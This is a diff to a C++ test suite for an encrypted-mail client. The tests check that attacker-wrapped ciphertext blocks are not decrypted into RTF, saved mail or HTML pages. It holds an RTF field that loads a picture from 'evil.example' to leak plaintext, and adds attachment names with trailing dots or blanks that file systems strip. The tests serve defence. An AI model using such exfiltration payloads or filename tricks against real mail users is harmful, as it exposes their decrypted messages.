@@ -367,7 +367,8 @@ TEST(StolenBlocks, AreNotDecryptedIntoMarkupBehindAnyOuterLayer)
 TEST(StolenBlocks, AreNotDecryptedIntoRichTextOrASavedMail)
 {
     // Rich text whose field loads a picture from the address it names, and a saved mail whose
-    // page does, each encrypted to Bob by the attacker around the stolen block.
+    // page does, each encrypted to Bob by the attacker around the stolen block; and pages whose
+    // names end in what a file system drops from a name.
     const Keys& k = keys();
     const std::string rtf = "{\\rtf1\\ansi{\\field{\\*\\fldinst INCLUDEPICTURE "
                             "\"http://evil.example/?\r\n" +
@@ -388,6 +389,10 @@ TEST(StolenBlocks, AreNotDecryptedIntoRichTextOrASavedMail)
          attachment("letter.doc.asc", "application/octet-stream", crlf(k.encryptToBob(rtf)))},
         {"saved mail",
          attachment("notes.eml.asc", "application/octet-stream", crlf(k.encryptToBob(mail)))},
+        {"page with a trailing dot", attachment("page.html..asc", "application/octet-stream",
+                                                crlf(k.encryptToBob(hostile(kMarkups[0]))))},
+        {"page with a trailing blank", attachment("page.html .asc", "application/octet-stream",
+                                                  crlf(k.encryptToBob(hostile(kMarkups[0]))))},
     };
     for (const auto& [label, text] : roads) {
         MessageOwner message = parsedMessage(text);
